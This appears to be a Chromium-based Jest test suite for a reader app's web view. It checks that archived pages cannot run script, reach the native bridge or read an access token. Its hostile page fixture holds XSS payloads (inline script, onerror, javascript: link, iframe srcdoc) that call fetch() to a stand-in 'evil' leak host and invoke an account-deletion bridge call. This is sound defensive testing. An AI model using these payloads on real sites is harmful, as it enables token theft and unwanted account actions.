// The reader's web view in real Chromium: the reader web app booted through the bridge, and an
// archived page that tries to run script, reach the bridge and read the token, in both the
// reader shell and the fallback document.
import { archiveDocument } from '../../src/items/item_document';
import {
  readerHandlers,
  registerReaderHandlers,
  type ReaderBridgeHost,
} from '../../src/reader/reader_bridge';
import {
  bootInjectionScript,
  readerBridgeScript,
  readerUserScripts,
} from '../../src/reader/reader_scripts';
import {
  fallbackBaseUrl,
  isReaderOwnDocument,
  readerAssetPath,
  ReaderViewGuard,
} from '../../src/reader/reader_view';
import type { WebViewController } from '../../src/platform/web_view';
import { chromiumSuite } from '../support/chromium_suite';
import { ChromiumWebView } from '../support/chromium_web_view';
import { PhoneBridgeWebView } from '../support/phone_bridge_web_view';

jest.setTimeout(60_000);

const itemId = '6f1e2d3c-4b5a-4968-8776-a5b4c3d2e1f0';
const token = 'tok-SECRET-5d41402abc4b2a76';

const web = chromiumSuite({ resetSites: true });
const sites = web.sites;

interface Harness {
  view: ChromiumWebView;
  calls: { name: string; args: readonly unknown[] }[];
  posts: string[];
  opened: string[];
  ready: Promise<void>;
}

async function open(mode: 'shell' | 'fallback', body: string): Promise<Harness> {
  const calls: Harness['calls'] = [];
  const posts: string[] = [];
  const opened: string[] = [];
  let markReady = () => undefined as void;
  const ready = new Promise<void>((r) => (markReady = r));
  const host: ReaderBridgeHost = {
    itemId,
    isShown: () => true,
    isOwnDocument: (url) => isReaderOwnDocument(url, mode, itemId),
    onAuthRequired: async () => undefined,
    onReaderReady: () => markReady(),
    openBrowseUrl: async (url) => void opened.push(url),
    pushItem: () => undefined,
    setMeta: () => undefined,
    pop: () => true,
    itemDeleted: () => undefined,
    editNote: async () => 'a note',
    copyText: async () => undefined,
    api: async () => ({
      postRaw: async (path) => {
        posts.push(path);
        return path.endsWith('/notes') ? { notes: [] } : {};
      },
    }),
    media: {
      openGallery: async () => undefined,
      download: async () => ({ ok: false, error: 'x' }),
    },
  };
  const guard = new ReaderViewGuard(mode, itemId);
  const view = await ChromiumWebView.create(web.browser, {
    userScripts: readerUserScripts,
    callbacks: {
      onNavigationRequest: (req) =>
        guard.navigation(req.url, req.isMainFrame) === 'allow' ? 'allow' : 'cancel',
      onLoadStop: (url) => void guard.loadStopped(url),
    },
  });
  const handlers = readerHandlers(host);
  registerReaderHandlers(
    {
      currentUrl: () => view.currentUrl(),
      addJavaScriptHandler: (name, h) =>
        view.addJavaScriptHandler(name, async (args) => {
          calls.push({ name, args });
          return h(args);
        }),
    } as Pick<WebViewController, 'currentUrl' | 'addJavaScriptHandler'> as WebViewController,
    host,
  );
  expect(Object.keys(handlers)).toHaveLength(14);
  if (mode === 'shell') {
    await view.loadAsset(readerAssetPath);
    await view.evaluateJavascript(
      bootInjectionScript({
        apiOrigin: 'https://api.example.test',
        accessToken: token,
        itemId,
        detail: { item: { id: itemId, title: 'Hostile', type: 'webpage' }, html: body },
        lang: 'en_US',
      }),
    );
  } else {
    await view.loadHtml(archiveDocument(body, true, 'Hostile'), fallbackBaseUrl(itemId));
  }
  return { view, calls, posts, opened, ready };
}

async function until(cond: () => boolean): Promise<void> {
  for (let i = 0; i < 500 && !cond(); i++) await new Promise((r) => setTimeout(r, 20));
  if (!cond()) throw new Error('condition not reached');
}

const hostileBody = (leak: string) =>
  [
    '<p id="text">Archived text</p>',
    `<script>window.__pwned = 'script'; fetch(${JSON.stringify(leak)} + '?s');</script>`,
    `<img id="bad" src="https://missing.invalid/x.png" onerror="window.__pwned='onerror'; fetch('${leak}?e')">`,
    `<a id="js" href="javascript:window.__pwned='link';void fetch('${leak}?j')">click</a>`,
    `<iframe id="frame" srcdoc="<script>parent.pelmWebView.callHandler('pelmApiPost', JSON.stringify({path: '/api/me/delete-account', body: {}})); parent.__pwned='frame'; fetch('${leak}?f');</script>"></iframe>`,
    `<iframe id="frame2" src="${leak}?frame"></iframe>`,
  ].join('\n');

describe.each(['shell', 'fallback'] as const)('an archived page in the %s', (mode) => {
  it('runs no script, reaches no handler, sees no token and sends no request', async () => {
    const leak = sites.url('evil.site-b.test', '/leak');
    sites.page('evil.site-b.test', '/leak', '<script>parent.__pwned="frame2"</script>');
    const h = await open(mode, hostileBody(leak));
    try {
      if (mode === 'shell') await h.ready;
      await h.view.page.waitForSelector('#text');
      // Give the page's error events and frames their chance to run.
      await h.view.page.waitForFunction(() => document.readyState === 'complete');
      await h.view.page.evaluate('new Promise((r) => setTimeout(r, 300))');
      await h.view.page
        .locator('#js')
        .click({ timeout: 2000 })
        .catch(() => undefined);
      await h.view.page.evaluate('new Promise((r) => setTimeout(r, 300))');

      expect(await h.view.evaluateJavascript('window.__pwned === undefined')).toBe(true);
      expect(sites.requests('evil.site-b.test')).toEqual([]);
      // Only the reader's own calls reached the app, and only its own API paths went out.
      const names = h.calls.map((c) => c.name);
      expect(names.every((n) => ['pelmReaderReady', 'pelmApiPost'].includes(n))).toBe(true);
      expect(h.posts.every((p) => p.startsWith(`/api/item/${itemId}/notes`))).toBe(true);
      if (mode === 'fallback') expect(names).toEqual([]);
      // The token is in no global and no attribute the document can read.
      const exposed = await h.view.evaluateJavascript(`(function(){
        var t=${JSON.stringify(token)};
        if (document.documentElement.outerHTML.indexOf(t) >= 0) return 'document';
        var names = Object.getOwnPropertyNames(window);
        for (var i = 0; i < names.length; i++) {
          try { var v = window[names[i]]; if (typeof v === 'string' && v.indexOf(t) >= 0) return names[i];
            if (v && typeof v === 'object' && JSON.stringify(v).indexOf(t) >= 0) return names[i]; } catch (e) {}
        }
        return '';
      })()`);
      expect(exposed).toBe('');
      expect(h.opened).toEqual([]);
    } finally {
      await h.view.close();
    }
  });
});

describe('the reader shell', () => {
  it('shows the title, the sanitised body and lazily loaded images, and sends web links to the browser', async () => {
    const png =
      'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';
    const body = `<p id="p">Hello <a id="out" href="https://news.site-a.test/x">out</a></p><img id="img" data-pelm-src="${png}" data-item-id="${itemId}" data-item-type="image">`;
    const h = await open('shell', body);
    try {
      await h.ready;
      const page = h.view.page;
      expect(await page.textContent('#title')).toBe('Hostile');
      expect(await page.textContent('#p')).toBe('Hello out');
      await page.waitForFunction(() => document.querySelector('#img')?.getAttribute('src'));
      await page.click('#out');
      await until(() => h.opened.length > 0);
      expect(h.opened).toEqual(['https://news.site-a.test/x']);
      expect(h.posts).toContain(`/api/item/${itemId}/notes`);
    } finally {
      await h.view.close();
    }
  });
});

describe('the page-side bridge object', () => {
  it('normalises replies and leaves modified clicks alone', async () => {
    sites.page('news.site-a.test', '/', '<a id="l" href="https://news.site-a.test/next">n</a>');
    const opened: string[] = [];
    const view = await ChromiumWebView.create(web.browser, { userScripts: readerUserScripts });
    try {
      view.addJavaScriptHandler('pelmDownload', () => ({ ok: 'true' }));
      view.addJavaScriptHandler('pelmCopyText', () => false);
      view.addJavaScriptHandler('pelmEditNote', () => ({ ok: false }));
      view.addJavaScriptHandler('pelmOpenUrl', (args) => void opened.push(String(args[0])));
      await view.loadUrl(sites.url('news.site-a.test', '/'));
      const out = await view.callAsyncJavaScript(`
        const n = window.__pelmNative__;
        return [await n.download({ url: 'https://x.test/f' }), await n.copyText('t'), await n.editNote({}),
          n.capabilities.length, n.version];`);
      expect(out).toEqual({
        value: [
          { ok: true, taskId: '' },
          { ok: false, error: 'failed' },
          { ok: false, error: 'cancelled' },
          14,
          1,
        ],
        error: null,
      });
      await view.page.click('#l', { modifiers: ['Control'] }).catch(() => undefined);
      await view.page.click('#l');
      await until(() => opened.length > 0);
      expect(opened).toEqual(['https://news.site-a.test/next']);
    } finally {
      await view.close();
    }
  });

  it('rejects every method with "bridge_unavailable" without the handler channel', async () => {
    sites.page('news.site-a.test', '/', '<p>x</p>');
    const view = await PhoneBridgeWebView.create(web.browser, {
      noChannel: true,
      userScripts: readerUserScripts,
    });
    try {
      await view.load(sites.url('news.site-a.test', '/'));
      await view.page.addScriptTag({ content: readerBridgeScript() });
      const out = await view.page.evaluate(
        `window.__pelmNative__.readerReady().then(() => 'answered', (e) => e.message)`,
      );
      expect(out).toBe('bridge_unavailable');
    } finally {
      await view.close();
    }
  });
});
